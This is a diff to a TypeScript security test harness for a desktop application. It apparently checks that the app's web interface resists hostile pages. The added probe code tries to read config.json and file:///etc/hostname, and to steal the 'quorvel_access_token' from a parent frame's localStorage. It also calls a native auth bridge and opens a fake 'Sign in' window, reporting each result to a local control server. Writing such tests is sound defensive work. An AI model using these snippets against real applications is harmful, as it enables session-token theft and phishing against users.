@@ -80,6 +80,49 @@ const PROBE = `
           return;
         }
         case 'click-brand': document.getElementById('quorvel-brand-home').click(); return;
+        case 'store': localStorage.setItem(command.key, command.value); return report('stored', {});
+        case 'frame': {
+          const frame = document.createElement('iframe');
+          frame.src = command.url;
+          document.body.append(frame);
+          setTimeout(() => {
+            let href;
+            try { href = frame.contentWindow.location.href; } catch (error) { href = 'unreadable'; }
+            report('framed', { href });
+            frame.remove();
+          }, 2000);
+          return;
+        }
+        case 'open-write': {
+          // A window opened on no address, the page writing its own content into it.
+          const url = command.url === 'blob'
+            ? URL.createObjectURL(new Blob(['<h1>Sign in</h1>'], { type: 'text/html' }))
+            : command.url;
+          const opened = window.open(url, '_blank');
+          try { opened.document.write('<title>Sign in</title><h1>Sign in to continue</h1>'); } catch {}
+          setTimeout(() => report('opened', { got: Boolean(opened), closed: opened ? opened.closed : null }), 2000);
+          return;
+        }
+        case 'navigate-blob': {
+          const blob = new Blob(['<!doctype html><h1>A page of its own</h1>'], { type: 'text/html' });
+          location.href = URL.createObjectURL(blob);
+          return;
+        }
+        case 'steal': {
+          // A page outside the interface reaching for what it holds: its files, a local file, its storage.
+          const results = {};
+          const grab = async (name, url) => {
+            try { results[name] = await (await fetch(url)).text(); } catch { results[name] = 'refused'; }
+          };
+          await grab('file', command.interface + '/config.json');
+          await grab('local', 'file:///etc/hostname');
+          const frame = document.createElement('iframe');
+          frame.src = command.interface + '/';
+          document.body.append(frame);
+          await new Promise((resolve) => { frame.onload = resolve; setTimeout(resolve, 3000); });
+          try { results.storage = frame.contentWindow.localStorage.getItem(command.key); } catch { results.storage = 'refused'; }
+          return report('stolen', results);
+        }
         case 'open': {
           const opened = window.open(command.url, '_blank');
           setTimeout(() => report('opened', { got: Boolean(opened), closed: opened ? opened.closed : null }), 2000);
@@ -363,6 +406,34 @@ export async function startWebAppServer(controlUrl: () => string): Promise<{
         server.close(() => resolve());
       }),
   };
+}
+
+/**
+ * Another program's site on this machine: it records every request, and its page, framed by the
+ * interface, would report what it reads of its parent (the session tokens) and try the bridge.
+ */
+export async function startForeignSite(controlUrl: string): Promise<{
+  url: string;
+  requests: RecordedRequest[];
+  close(): Promise<void>;
+}> {
+  const requests: RecordedRequest[] = [];
+  const script = `
+    const report = (data) => fetch(${JSON.stringify(`${controlUrl}/report`)}, {
+      method: 'POST', body: JSON.stringify({ id: 'foreign', type: 'foreign', data }),
+    });
+    let stolen = null;
+    try { stolen = parent.localStorage.getItem('quorvel_access_token'); } catch (error) { stolen = String(error); }
+    let bridge = 'none';
+    try { bridge = typeof parent.desktopBridge.openGoogleAuth; parent.desktopBridge.openGoogleAuth(location.origin + '/signin'); } catch {}
+    report({ stolen, bridge });`;
+  const server = http.createServer((req, res) => {
+    requests.push({ method: req.method ?? 'GET', url: req.url ?? '/', headers: req.headers });
+    res.writeHead(200, { 'Content-Type': 'text/html' });
+    res.end(`<!doctype html><body>Another site<script>${script}</script></body>`);
+  });
+  const url = await listen(server);
+  return { url, requests, close: () => new Promise<void>((resolve) => server.close(() => resolve())) };
 }
 
 /** A web root holding the probe page and its configuration; a bin folder with a recording xdg-open. */
